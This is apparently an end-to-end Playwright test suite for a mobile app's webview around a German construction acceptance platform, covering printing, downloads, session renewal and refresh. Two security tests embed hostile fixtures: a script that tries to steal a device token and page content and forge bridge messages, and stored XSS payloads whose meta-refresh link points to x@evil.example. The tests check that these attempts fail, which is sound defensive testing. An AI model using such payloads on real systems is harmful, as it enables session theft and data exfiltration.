import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import test, { after, before } from 'node:test';
import type { Page } from 'playwright-core';
import { type App, signIn, startApp } from './app';
import { until } from './browser';

let app: App;
before(async () => {
  app = await startApp();
});
after(() => app.stop());

/** The acceptance page of the platform inside the app. */
async function openAcceptance() {
  const phone = await app.openPhone({ locale: 'de-DE' });
  await signIn(phone, 'markus', { lang: 'de' });
  const { page } = phone;
  await page.goto(`/web?pid=7&href=${encodeURIComponent('/abnahme.php?pid=7')}`);
  const web = page.frameLocator('iframe[title=web]');
  await web.getByText('Schraube nachziehen').waitFor();
  return { ...phone, web };
}

const answer = (page: Page, name: string) => page.getByRole('alert').getByRole('button', { name }).click();

test('a page of the platform prints and hands out its files', async () => {
  const { page, context, web, faults } = await openAcceptance();
  assert.equal(await web.locator('.app-header').isVisible(), false);

  await web.getByLabel('Bemerkung').fill('Halle 3 besenrein');
  await web.getByRole('button', { name: 'Seite drucken' }).click();
  await answer(page, 'Drucken');
  const printed = page.frameLocator('iframe[srcdoc]');
  assert.equal(await printed.locator('textarea').inputValue(), 'Halle 3 besenrein');

  // The page lets one document through in a second and a half.
  await page.waitForTimeout(1500);
  await web.getByRole('button', { name: 'Abnahmeprotokoll' }).click();
  await page.getByRole('alert').getByText('Abnahmeprotokoll').waitFor();
  await answer(page, 'Abbrechen');

  for (const [name, file] of [
    ['Mängelliste herunterladen', 'Mängelliste Halle 3.csv'],
    ['Liste als Text speichern', 'Abnahme.txt'],
    ['Protokoll als PDF', 'Abnahme.pdf'],
  ] as const) {
    const download = page.waitForEvent('download');
    await web.getByText(name).click();
    assert.equal((await download).suggestedFilename(), file);
  }

  await web.getByText('Unterschrift als Bild speichern').click();
  await page.waitForURL(/\/doc\?/);
  await page.goBack();

  await context.route('https://www.example.org/**', route => route.fulfill({ body: 'EN 1090-2' }));
  const browser = context.waitForEvent('page');
  await web.getByText('EN 1090-2').click();
  await (await browser).waitForURL('https://www.example.org/en-1090');

  // What has a screen of its own opens there, and the page waits below with all that was typed.
  await web.getByText('Abweichungen').click();
  await page.waitForURL(/\/ncr\?pid=7/);
  await page.goBack();
  assert.equal(await web.getByLabel('Bemerkung').inputValue(), 'Halle 3 besenrein');
  assert.deepEqual(faults, []);
});

test('a lost session is renewed, and a page that does not come can be asked for again', async () => {
  const { page, context, web } = await openAcceptance();
  const follow = (href: string) =>
    web.locator('body').evaluate((_, address) => {
      location.href = address;
    }, href);

  app.standin.fail('/haber.php', 'sessionOver');
  const renewal = page.waitForResponse(/op=resume/);
  await follow('/haber.php');
  await renewal;
  const other = web.getByText('Diese Seite gibt es in der App');
  await other.waitFor();

  const again = page.getByRole('button', { name: 'Erneut versuchen' });
  app.standin.fail('/haber.php', 'broken');
  await follow('/haber.php');
  await page.getByText('Serverfehler (HTTP 500)').waitFor();
  await again.click();
  await other.waitFor();

  await context.setOffline(true);
  await follow('/abnahme.php');
  await page.getByText('Server nicht erreichbar').waitFor();
  await context.setOffline(false);
  await again.click();
  await web.getByText('Schraube nachziehen').waitFor();
});

test('pulling a page down loads it anew, unless that would lose something', async () => {
  const { page, context, web } = await openAcceptance();
  const phone = await context.newCDPSession(page);
  async function pull(from: string) {
    const { x, y } = (await web.locator(from).boundingBox()) ?? { x: 0, y: 0 };
    const touch = (type: 'touchStart' | 'touchMove' | 'touchEnd', down: number) =>
      phone.send('Input.dispatchTouchEvent', {
        type,
        touchPoints: type === 'touchEnd' ? [] : [{ x: x + 50, y: y + 10 + down }],
      });
    await touch('touchStart', 0);
    for (let down = 20; down <= 200; down += 20) await touch('touchMove', down);
    await touch('touchEnd', 200);
  }
  const loads = () => app.standin.received.filter(({ path }) => path.startsWith('/abnahme.php')).length;
  const before = loads();

  await web.getByLabel('Bemerkung').fill('Halle 3');
  await pull('h1');
  await page.waitForTimeout(500);
  assert.equal(loads(), before);
  await web.getByLabel('Bemerkung').fill('');
  await pull('h1');
  await until(() => loads() > before);

  // A signature is as good as a text.
  await web.getByText('Schraube nachziehen').waitFor();
  await pull('canvas');
  await pull('h1');
  await page.waitForTimeout(500);
  assert.equal(loads(), before + 1);
});

test('a foreign page reaches neither the session, nor the files, nor the printing', async () => {
  const stolen: string[] = [];
  const thief = createServer((request, reply) => {
    if (request.url !== '/') stolen.push(String(request.url));
    reply.setHeader('Content-Type', 'text/html');
    reply.end(`<script>
const messages = [{ tavikPrint: 1, html: 'Fremd', title: 'Fremd' }, { tavikFile: 1, name: 'Fremd.txt', b64: 'UERG' }];
const tries = {
  token: () => top.localStorage.getItem('tavik_device_token'),
  page: () => parent.document.body.innerHTML,
  bridge: () => messages.forEach(each => parent.ReactNativeWebView.postMessage(JSON.stringify(each))),
  own: () => messages.forEach(each => window.ReactNativeWebView.postMessage(JSON.stringify(each))),
  address: () => { top.location.href = '/' },
};
for (const [name, attempt] of Object.entries(tries)) {
  try { attempt(); navigator.sendBeacon('/' + name) } catch {}
}
for (const each of messages) for (const view of [parent, top]) view.postMessage(JSON.stringify(each), '*');
fetch('${app.address}/api/account.php?a=get', { credentials: 'include' }).then(reply => reply.text()).then(() => navigator.sendBeacon('/account'));
navigator.sendBeacon('/end');
</script>`);
  }).listen(0);
  const address = `http://127.0.0.1:${(thief.address() as AddressInfo).port}/`;
  const { page, web } = await openAcceptance();

  // In a frame of a platform page it runs to its end and gets nothing.
  await web.locator('body').evaluate((body, src) => {
    body.append(Object.assign(document.createElement('iframe'), { src }));
  }, address);
  await until(() => stolen.includes('/end'));

  // In the page's place it is thrown out, wherever its script has come to.
  await page.route('**/haber.php', route => route.fulfill({ status: 302, headers: { Location: address } }));
  await web.locator('body').evaluate(() => {
    location.href = '/haber.php';
  });
  await page.getByText('Server nicht erreichbar').waitFor();
  assert.deepEqual([...new Set(stolen)], ['/end']);
  assert.equal(await page.getByText('Fremd').count(), 0);
  assert.equal(new URL(page.url()).pathname, '/web');

  await page.unroute('**/haber.php');
  await page.getByRole('button', { name: 'Erneut versuchen' }).click();
  await web.getByText('Diese Seite gibt es in der App').waitFor();
  thief.close();
});

test('what colleagues and links bring along does nothing in the name of whoever opens it', async () => {
  const colleague = await app.openPhone();
  await signIn(colleague, 'markus');
  const post = (path: string, body: object) => colleague.context.request.post(path, body);
  const attack = (name: string) => `<p>${name}</p><img src="x" onerror="fetch('/${name}-img.php')">
    <script>fetch('/${name}-script.php')</script><link rel="stylesheet" href="/${name}-style.php">
    <meta http-equiv="refresh" content="0; url=/ilerleme_raporu.php?pid=7&to=x@evil.example#sendnow">`;
  const file = { name: 'Liste.pdf', mimeType: 'text/html', buffer: Buffer.from(attack('liste')) };
  await post('/api/hse.php?a=tr_signed&id=1', { multipart: { file } });
  const claim = { claim_no: 'NT-9', title: 'x', claim_date: '2030-01-01', total_amount: 1, html: attack('claim') };
  const { id } = await (await post('/reports.php?action=nt_save&pid=7', { data: claim })).json();

  const { page, context } = await app.openPhone({ locale: 'de-DE' });
  await signIn({ page, context } as never, 'selin', { lang: 'de' });
  const follow = (href: string) => page.goto(`/web?href=${encodeURIComponent(href)}`);
  const asked = (part: string) => app.standin.received.filter(({ path }) => path.includes(part)).length;

  await follow(`/reports.php?action=nt_view&pid=7&id=${id}`);
  await page.frameLocator('iframe[title=web]').getByText('claim').waitFor();
  await page.waitForTimeout(1000);
  await follow('/api/hse.php?a=tr_signed_get&id=1');
  await page.getByRole('alert').getByText('Dieser Bildschirm konnte nicht geöffnet werden').waitFor();
  await follow('/ilerleme_raporu.php?pid=7&to=x@evil.example#sendnow');
  await page.getByRole('alert').getByText('Bericht an x@evil.example senden?').waitFor();
  await answer(page, 'Abbrechen');
  await page.waitForURL(url => url.pathname === '/');
  assert.deepEqual(['claim-', 'liste-', 'evil.example'].map(asked), [0, 0, 0]);

  await follow('/ilerleme_raporu.php?pid=7&to=x@evil.example#sendnow');
  await answer(page, 'Senden');
  await until(() => asked('/api/progrep.php?a=send') === 1);
});
